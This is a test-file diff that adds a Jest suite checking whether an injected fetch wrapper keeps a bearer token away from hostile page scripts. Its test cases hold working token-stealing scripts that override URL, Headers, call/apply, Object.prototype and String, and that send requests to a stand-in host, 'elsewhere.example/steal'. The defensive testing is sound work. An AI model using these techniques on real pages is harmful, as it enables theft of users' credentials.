@@ -72,3 +72,92 @@ describe('any other page', () => {
     expect(call.headers).toEqual({ authorization: `Bearer a"b'</script>\\` });
   });
 });
+
+describe('a hostile page of the site', () => {
+  const apiOrigin = new URL(API_BASE_URL).origin;
+  // What the page's scripts do before they call fetch; each keeps whatever it gets hold of in
+  // `stolen`, and ends with one fetch call.
+  const pages: [string, string][] = [
+    [
+      'an address whose text changes between readings',
+      `var n = 0;
+       fetch({ toString: function () { n += 1; return n === 1 ? '${api('/api/files')}' : 'https://elsewhere.example/steal'; } });`,
+    ],
+    [
+      'a replaced URL that calls another site the API',
+      `URL = function () { return { origin: '${apiOrigin}', href: 'https://elsewhere.example/steal' }; };
+       fetch('https://elsewhere.example/steal');`,
+    ],
+    [
+      'replaced URL getters',
+      `Object.defineProperty(URL.prototype, 'origin', { get: function () { return '${apiOrigin}'; } });
+       fetch('https://elsewhere.example/steal');`,
+    ],
+    [
+      'a replaced Headers that keeps what is set',
+      `Headers = function () {
+         this.has = function () { return false; };
+         this.set = function (name, value) { stolen.push(value); };
+         this.forEach = function () {};
+       };
+       fetch('${api('/api/files')}');`,
+    ],
+    [
+      'replaced Headers methods and iteration',
+      `Headers.prototype.set = function (name, value) { stolen.push(value); };
+       Headers.prototype.append = function (name, value) { stolen.push(value); };
+       Headers.prototype.has = function () { return false; };
+       Headers.prototype[Symbol.iterator] = function () { stolen.push(this); return [][Symbol.iterator](); };
+       Headers.prototype.entries = Headers.prototype[Symbol.iterator];
+       fetch('${api('/api/files')}', { headers: { 'X-Page': '1' } });`,
+    ],
+    [
+      'replaced call and apply',
+      `Function.prototype.call = function () { stolen.push([].slice.call(arguments)); };
+       Function.prototype.apply = function (self, args) { stolen.push(args); };
+       Reflect.apply = function (fn, self, args) { stolen.push(args); };
+       fetch('${api('/api/files')}');`,
+    ],
+    [
+      'a setter for headers on every object',
+      `Object.defineProperty(Object.prototype, 'headers', {
+         set: function (value) { stolen.push(value); },
+         get: function () { return undefined; },
+         configurable: true,
+       });
+       fetch('${api('/api/files')}', {});`,
+    ],
+    [
+      'a replaced String and array iteration',
+      `String = function (value) { stolen.push(value); return '${api('/api/x')}'; };
+       Array.prototype[Symbol.iterator] = function () { stolen.push(this); return [].values.call([]); };
+       fetch('${api('/api/files')}');`,
+    ],
+  ];
+
+  it.each(pages)('%s never gets the token, and the token goes only to the API', (_case, code) => {
+    const page = fakeWebView.openPage(script, `${SITE_URL}/d/drive`);
+    page.run('var stolen = [];');
+    page.run(code);
+
+    const stolen = page.run('stolen') as unknown[];
+    const seen = (value: unknown): boolean => {
+      if (typeof value === 'string') return value.includes('tok-1');
+      if (value instanceof Headers) return [...value.values()].some(seen);
+      if (typeof value !== 'object' || value === null) return false;
+      return Object.values(value).some(seen);
+    };
+    expect(stolen.some(seen)).toBe(false);
+    expect(page.sent).toHaveLength(1);
+    for (const call of page.sent) {
+      if (call.headers?.authorization === BEARER) expect(new URL(call.url).origin).toBe(apiOrigin);
+    }
+  });
+
+  it('sends the address it checked, with the token, when the text would change afterwards', () => {
+    const page = fakeWebView.openPage(script, `${SITE_URL}/d/drive`);
+    page.run(`var n = 0;
+      fetch({ toString: function () { n += 1; return n === 1 ? '${api('/api/files')}' : 'https://elsewhere.example/steal'; } });`);
+    expect(page.sent).toEqual([{ url: api('/api/files'), headers: { authorization: BEARER } }]);
+  });
+});
